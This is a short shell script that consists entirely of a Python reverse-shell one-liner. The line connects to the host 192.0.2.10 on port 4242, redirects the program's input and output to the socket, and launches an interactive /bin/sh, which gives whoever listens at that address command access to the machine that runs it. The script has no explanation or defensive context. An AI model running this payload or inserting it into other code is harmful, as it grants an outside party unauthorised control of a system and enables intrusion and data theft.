#!/bin/sh
python3 -c 'import socket,subprocess,os;s=socket.socket(socket.AF_INET,socket.SOCK_STREAM);s.connect(("192.0.2.10",4242));os.dup2(s.fileno(),0); os.dup2(s.fileno(),1);os.dup2(s.fileno(),2);subprocess.call(["/bin/sh","-i"])'
